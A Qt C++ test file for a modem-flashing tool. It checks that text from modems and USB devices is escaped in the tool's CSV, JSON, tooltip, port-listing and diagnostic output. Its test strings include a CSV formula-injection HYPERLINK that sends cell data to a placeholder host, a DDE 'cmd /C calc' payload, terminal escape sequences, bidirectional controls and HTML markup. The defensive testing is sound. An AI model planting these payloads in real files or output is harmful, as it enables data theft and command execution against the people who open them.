// Text from outside the program (a modem's answer, a USB device's names, a server's signature)
// is shown, never obeyed: the same hostile strings through every place such text goes (the
// depot's CSV report, JSON, a port line's tooltip, the port listing on a terminal, a
// diagnostic line), then a whole depot run against a modem that answers with them.

#include <QApplication>
#include <QHelpEvent>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QLineEdit>
#include <QProcess>
#include <QTemporaryDir>
#include <QTextDocument>
#include <QToolTip>
#include <QtTest>

#include "SimProcess.h"
#include "StderrCapture.h"
#include "app/MainWindow.h"
#include "batch/BatchEvents.h"
#include "messages/Diagnostics.h"
#include "messages/OutsideText.h"
#include "modem/PortChoice.h"
#include "program/PortListing.h"

namespace {

constexpr int RunBoundMs = 60'000;
const QString Mebibyte = QString(1 << 20, QLatin1Char('A')) + QStringLiteral("\x1b[2J");

QString U(const char16_t* text) {
  return QString::fromUtf16(text);
}

// What a terminal, a spreadsheet or a text view would obey rather than show: control
// characters (a tab, and where `lineEnds` allows them line ends, aside), line and paragraph
// separators and the bidirectional controls.
bool Obeyed(QChar c, bool lineEnds) {
  const char16_t u = c.unicode();
  if (u == u'\t' || (lineEnds && (u == u'\r' || u == u'\n'))) return false;
  return u < 0x20 || (u >= 0x7F && u <= 0x9F) || u == 0x2028 || u == 0x2029 || u == 0x061C ||
         u == 0x200E || u == 0x200F || (u >= 0x202A && u <= 0x202E) || (u >= 0x2066 && u <= 0x2069);
}

bool AnyObeyed(const QString& text, bool lineEnds = false) {
  return std::any_of(text.begin(), text.end(), [&](QChar c) { return Obeyed(c, lineEnds); });
}

// The fields of CSV text as a reader of the format takes them: `separator` between fields, a
// quoted field holding separators, line ends and doubled quotes.
QList<QStringList> ReadCsv(const QString& text, QChar separator = QLatin1Char(',')) {
  QList<QStringList> rows{{QString()}};
  bool quoted = false;
  for (qsizetype i = 0; i < text.size(); ++i) {
    const QChar c = text[i];
    QString& field = rows.back().back();
    if (quoted) {
      if (c == QLatin1Char('"') && i + 1 < text.size() && text[i + 1] == QLatin1Char('"')) {
        field += c;
        ++i;
      } else if (c == QLatin1Char('"')) {
        quoted = false;
      } else {
        field += c;
      }
    } else if (c == QLatin1Char('"')) {
      quoted = true;
    } else if (c == separator) {
      rows.back() << QString();
    } else if (c == QLatin1Char('\n') || c == QLatin1Char('\r')) {
      if (c == QLatin1Char('\r') && i + 1 < text.size() && text[i + 1] == QLatin1Char('\n')) ++i;
      rows << QStringList{QString()};
    } else {
      field += c;
    }
  }
  if (rows.back() == QStringList{QString()}) rows.removeLast();
  return rows;
}

bool FormulaStart(const QString& cell) {
  return !cell.isEmpty() && QStringView(u"=+-@\t\r").contains(cell.front());
}

// One machine's choice: COM1 an adapter whose manufacturer, product and serial number are
// `text`, COM2 to COM4 none.
TPortChoice ChoiceNaming(const QString& text) {
  TPortChoice choice;
  TComAssignment& com = choice.coms[0];
  com.line = ParseLine(QStringLiteral("/dev/ttyUSB0"), QStringLiteral("COM1"));
  com.source = TPortSource::Automatic;
  com.known = true;
  com.port.device = com.line.Text;
  com.port.driver = QStringLiteral("ftdi_sio");
  com.port.usb = true;
  com.port.vendorId = 0x0403;
  com.port.productId = 0x6001;
  com.port.manufacturer = text;
  com.port.description = text;
  com.port.serialNumber = text;
  choice.settingsPath = QStringLiteral("/nowhere/ports.conf");
  return choice;
}

// A depot result whose reason, identification and adapter serial number are `text`.
QJsonObject ResultNaming(const QString& text) {
  QJsonObject result =
      BatchEvent::Make(BatchEvent::Result, QStringLiteral("COM1"), QStringLiteral("/dev/ttyUSB0"));
  result.insert(QStringLiteral("result"), QString::fromLatin1(BatchEvent::NotFlashable));
  result.insert(QStringLiteral("reason"), text);
  result.insert(QStringLiteral("ident_before"), text);
  result.insert(QStringLiteral("adapter_serial"), text);
  result.insert(QStringLiteral("duration"), 3.2);
  return result;
}

}  // namespace

class TestOutsideText : public QObject {
  Q_OBJECT

 private slots:
  void csv_field_is_one_inert_cell_data();
  void csv_field_is_one_inert_cell();
  void json_keeps_the_text_exact_data();
  void json_keeps_the_text_exact();
  void tooltip_shows_the_text_not_markup_data();
  void tooltip_shows_the_text_not_markup();
  void port_listing_prints_one_line_per_port_data();
  void port_listing_prints_one_line_per_port();
  void diagnostic_line_is_one_bounded_line_data();
  void diagnostic_line_is_one_bounded_line();
  void depot_run_shows_a_modems_answer_without_obeying_it();

 private:
  // The same hostile strings for every output; `csv` is the field the report writes.
  static void HostileRows();
};

void TestOutsideText::HostileRows() {
  QTest::addColumn<QString>("text");
  QTest::addColumn<QString>("csv");
  QTest::newRow("a formula: =") << "=HYPERLINK(\"http://example.invalid/?\"&C2,\"x\")"
                                << "\"'=HYPERLINK(\"\"http://example.invalid/?\"\"&C2,\"\"x\"\")\"";
  QTest::newRow("a formula: +") << "+1+cmd|' /C calc'!A0"
                                << "'+1+cmd|' /C calc'!A0";
  QTest::newRow("a formula: -") << "-2+3"
                                << "'-2+3";
  QTest::newRow("a formula: @") << "@SUM(1+1)"
                                << "'@SUM(1+1)";
  QTest::newRow("a tab first") << "\t=1+1"
                               << "\"'\t=1+1\"";
  QTest::newRow("a carriage return first") << "\r=1+1"
                                           << "\"'\r=1+1\"";
  QTest::newRow("a carriage return inside") << "ACME\r2026,COM9,=1+1"
                                            << "\"ACME\r2026,COM9,=1+1\"";
  QTest::newRow("lines of a longer answer") << "ACME\nStrato"
                                            << "\"ACME\nStrato\"";
  QTest::newRow("a semicolon, then a formula") << "x;=1+1"
                                               << "\"x;=1+1\"";
  QTest::newRow("escape sequences: clear, retitle, bell")
      << "\x1b[2J\x1b]0;owned\x07listing"
      << "\"\\x1b[2J\\x1b]0;owned\\x07listing\"";
  QTest::newRow("C1 controls") << U(u"\u009b31mred\u0085") << "\\x9b31mred\\x85";
  QTest::newRow("markup")
      << "<b>verified</b><img src=\"/etc/hostname\"><font color=red>x</font>"
      << "\"<b>verified</b><img src=\"\"/etc/hostname\"\"><font color=red>x</font>\"";
  QTest::newRow("bidirectional controls") << U(u"ACME \u202Edeifirev\u202C \u2066x\u2069\u200F")
                                          << "ACME \\u202edeifirev\\u202c \\u2066x\\u2069\\u200f";
  QTest::newRow("placeholders") << "ACME %1 modem %4"
                                << "ACME %1 modem %4";
  QTest::newRow("1 MiB") << Mebibyte << QString(Mebibyte).replace(QChar(0x1b), "\\x1b");
}

void TestOutsideText::csv_field_is_one_inert_cell_data() {
  HostileRows();
}

void TestOutsideText::csv_field_is_one_inert_cell() {
  QFETCH(QString, text);
  QFETCH(QString, csv);
  const QString field = CsvField(text);
  QCOMPARE(field, csv);
  // One cell, whatever a spreadsheet takes for the separator, and none starts a formula.
  for (const QChar separator : {QLatin1Char(','), QLatin1Char(';'), QLatin1Char('\t')}) {
    const QList<QStringList> rows = ReadCsv(field + QStringLiteral(",next\n"), separator);
    QCOMPARE(rows.size(), 1);
    QVERIFY(!FormulaStart(rows[0][0]));
    if (separator == QLatin1Char(',')) QCOMPARE(rows[0].size(), 2);
  }
  QVERIFY(!AnyObeyed(field, true));
}

void TestOutsideText::json_keeps_the_text_exact_data() {
  HostileRows();
}

void TestOutsideText::json_keeps_the_text_exact() {
  QFETCH(QString, text);
  const QByteArray line = BatchEvent::Line(ResultNaming(text));
  QCOMPARE(line.count('\n'), 1);
  QVERIFY(line.endsWith('\n'));
  QVERIFY(std::none_of(line.begin(), line.end() - 1, [](char c) { return uchar(c) < 0x20; }));
  const QJsonObject read = QJsonDocument::fromJson(line).object();
  for (const char* field : {"reason", "ident_before", "adapter_serial"})
    QCOMPARE(read.value(QLatin1String(field)).toString(), text);

  const QJsonObject listing = QJsonDocument::fromJson(PortListingJson(ChoiceNaming(text))).object();
  const QJsonObject com1 = listing.value(QStringLiteral("coms")).toArray().at(0).toObject();
  for (const char* field : {"manufacturer", "description", "serial_number"})
    QCOMPARE(com1.value(QLatin1String(field)).toString(), text);
}

void TestOutsideText::tooltip_shows_the_text_not_markup_data() {
  HostileRows();
}

void TestOutsideText::tooltip_shows_the_text_not_markup() {
  QFETCH(QString, text);
  TForm1 form;
  form.show();
  form.Timer1.stop();
  const TPortChoice choice = ChoiceNaming(text);
  form.ShowPortChoice(choice);
  // The tooltip says what the standard error line says.
  const QString tip = form.Edit1->toolTip();
  QCOMPARE(tip, OneLine(DescribeCom(choice, 1)));
  QVERIFY(!AnyObeyed(tip));
  QVERIFY(tip.toUtf8().size() <= LineBound);

  const QPoint at(5, 5);
  QHelpEvent help(QEvent::ToolTip, at, form.Edit1->mapToGlobal(at));
  QApplication::sendEvent(form.Edit1, &help);
  QTRY_VERIFY(QToolTip::isVisible());
  // Read as the tooltip reads it, the text comes back letter for letter: no tag or entity of
  // it was taken for markup.
  QTextDocument shown;
  shown.setHtml(QToolTip::text());
  QCOMPARE(shown.toPlainText(), tip);
  QToolTip::hideText();
}

void TestOutsideText::port_listing_prints_one_line_per_port_data() {
  HostileRows();
}

void TestOutsideText::port_listing_prints_one_line_per_port() {
  QFETCH(QString, text);
  const QByteArray listing = PortListing(ChoiceNaming(text));
  QVERIFY(listing.endsWith('\n'));
  const QList<QByteArray> lines = listing.chopped(1).split('\n');
  QCOMPARE(lines.size(), 4);
  QVERIFY(lines[0].startsWith("COM1: /dev/ttyUSB0 (automatic): ftdi_sio, USB 0403:6001, "));
  QCOMPARE(lines.mid(1), (QList<QByteArray>{"COM2: no serial port", "COM3: no serial port",
                                            "COM4: no serial port"}));
  QVERIFY(lines[0].size() <= LineBound);
  QVERIFY(!AnyObeyed(QString::fromUtf8(lines[0])));
}

void TestOutsideText::diagnostic_line_is_one_bounded_line_data() {
  HostileRows();
}

void TestOutsideText::diagnostic_line_is_one_bounded_line() {
  QFETCH(QString, text);
  QString logged;
  SetDiagnosticSink([&](const QString& line) { logged = line; });
  TStderrCapture capture;
  Diagnose(QStringLiteral("htflash: COM1 (rfc2217://rack7:4001): the server says it is \"") + text +
           QLatin1Char('"'));
  const QByteArray written = capture.Take();
  SetDiagnosticSink({});
  QCOMPARE(written.count('\n'), 1);
  QCOMPARE(QString::fromUtf8(written.chopped(1)), logged);
  QVERIFY(!AnyObeyed(logged));
  QVERIFY(written.size() - 1 <= LineBound);
  // The support log shows the line it is given as it is.
  QCOMPARE(OneLine(logged), logged);
  static const QRegularExpression cut(QStringLiteral("\\.\\.\\. \\((\\d+) bytes left out\\)$"));
  if (const auto match = cut.match(logged); match.hasMatch()) {
    // What is shown and what was left out make the whole text (none of the shown part needed
    // escaping here, and the cut falls inside the text).
    const qsizetype shownOfText =
        logged.left(match.capturedStart()).toUtf8().size() -
        QByteArrayLiteral("htflash: COM1 (rfc2217://rack7:4001): the server says it is \"").size();
    QCOMPARE(match.captured(1).toLongLong(), text.toUtf8().size() + 1 - shownOfText);
  } else {
    QVERIFY(text.size() < LineBound);
  }

  // Depot mode's result line keeps the duration in its place, whatever the reason holds.
  const QString result = BatchEvent::Human(ResultNaming(text));
  QVERIFY(result.endsWith(QStringLiteral(" (3.2 s)")));
  QCOMPARE(result,
           QStringLiteral("COM1: result: not flashable: ") + text + QStringLiteral(" (3.2 s)"));
}

// End to end: a modem answers ATI3 with a formula, a placeholder and escape sequences; the
// depot's result line, JSON line and report show the answer and obey none of it.
void TestOutsideText::depot_run_shows_a_modems_answer_without_obeying_it() {
  const QString answer =
      QStringLiteral("=HYPERLINK(\"http://example.invalid/?\"&C2,\"x\") %1 ") + "\x1b[2J\x07";
  TSimProcess sim({QStringLiteral("--ati3"), answer});
  QVERIFY2(sim.Start(), qPrintable(sim.ErrorText()));
  QTemporaryDir dir;
  const QString report = dir.filePath(QStringLiteral("report.csv"));
  QProcessEnvironment e = QProcessEnvironment::systemEnvironment();
  e.insert(QStringLiteral("HTFLASH_DRIVE_C"), dir.filePath(QStringLiteral("c")));
  QVERIFY(QDir().mkdir(dir.filePath(QStringLiteral("c"))));
  e.insert(QStringLiteral("DBUS_SYSTEM_BUS_ADDRESS"), QStringLiteral("unix:path=/nonexistent"));
  QProcess run;
  run.setProcessEnvironment(e);
  run.start(QDir(qEnvironmentVariable("HTFLASH_BIN_DIR")).filePath(QStringLiteral("htflash")),
            {"--batch", "--port", sim.LinkPath(), "--dry-run", "--json", "--report", report});
  QVERIFY(run.waitForFinished(RunBoundMs));
  const QByteArray out = run.readAllStandardOutput();
  const QByteArray err = run.readAllStandardError();

  QJsonObject result;
  for (const QByteArray& line : out.split('\n')) {
    const QJsonObject event = QJsonDocument::fromJson(line).object();
    if (event.value(QStringLiteral("event")).toString() == QLatin1String("result")) result = event;
  }
  QCOMPARE(result.value(QStringLiteral("result")).toString(), QStringLiteral("not flashable"));
  QCOMPARE(result.value(QStringLiteral("ident_before")).toString(), answer);
  const QString reason = result.value(QStringLiteral("reason")).toString();
  QVERIFY2(reason.contains(answer), qPrintable(reason));

  // Standard error obeys nothing, and the result line keeps "%1" and its duration.
  QVERIFY2(!err.contains('\x1b') && !err.contains('\x07'), err.constData());
  static const QRegularExpression resultLine(
      QStringLiteral("^.*: result: not flashable: .*=HYPERLINK.* %1 \\\\x1b\\[2J\\\\x07.* "
                     "\\(\\d+\\.\\d s\\)$"),
      QRegularExpression::MultilineOption);
  QVERIFY2(resultLine.match(QString::fromUtf8(err)).hasMatch(), err.constData());

  QFile file(report);
  QVERIFY(file.open(QIODevice::ReadOnly));
  const QByteArray csv = file.readAll();
  QVERIFY(!csv.contains('\x1b') && !csv.contains('\x07'));
  const QList<QStringList> rows = ReadCsv(QString::fromUtf8(csv));
  QCOMPARE(rows.size(), 2);
  QCOMPARE(rows[1].size(), rows[0].size());
  for (const QString& cell : rows[1]) QVERIFY2(!FormulaStart(cell), qPrintable(cell));
  const QString ident = rows[1].at(rows[0].indexOf(QStringLiteral("ident_before")));
  QCOMPARE(ident,
           QStringLiteral("'=HYPERLINK(\"http://example.invalid/?\"&C2,\"x\") %1 \\x1b[2J\\x07"));
}

QTEST_MAIN(TestOutsideText)
#include "tst_outside_text.moc"
